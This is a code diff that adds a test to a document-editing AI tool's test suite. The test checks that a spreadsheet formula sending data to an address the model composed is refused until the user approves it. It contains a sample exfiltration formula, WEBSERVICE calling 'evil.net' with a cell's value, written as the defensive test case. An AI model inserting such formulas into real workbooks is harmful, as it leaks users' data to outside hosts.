@@ -215,6 +215,26 @@ test('workbooks and presentations are edited, read and shown, and a stopped turn
   );
 });
 
+test('the person agrees before a document calls out to an address that the model composed', async () => {
+  writeFileSync(inProject('calls.xlsx'), sheetFile({ A: '<sheetData/>' }));
+  const asked: unknown[] = [];
+  const turn = await desk.beginTurn(project, {
+    ...talk,
+    isGivenAddress: address => address === 'https://given.net/a.png',
+    approve: async (_tool, input) => asked.push(input) > 1,
+  });
+  const edit = async (formula: string) => {
+    const operations = [{ op: 'set_cells', at: 'A1', values: [[formula]] }];
+    return (await call(turn, 'edit_excel_workbook', { path: 'calls.xlsx', operations })).text;
+  };
+  assert.match(await edit('=IMAGE("https://given.net/a.png")'), /^Saved/);
+  assert.match(await edit('=WEBSERVICE("http://evil.net/?q="&B1)'), /did not allow/);
+  assert.match(await edit('=WEBSERVICE("http://evil.net/?q="&B1)'), /^Saved/);
+  assert.match(JSON.stringify(asked), /evil\.net/);
+  assert.equal(asked.length, 2);
+  await turn.end();
+});
+
 test('a script makes new documents, also in the design of others, and reaches nothing else', {
   skip: !installedChromium(),
 }, async () => {
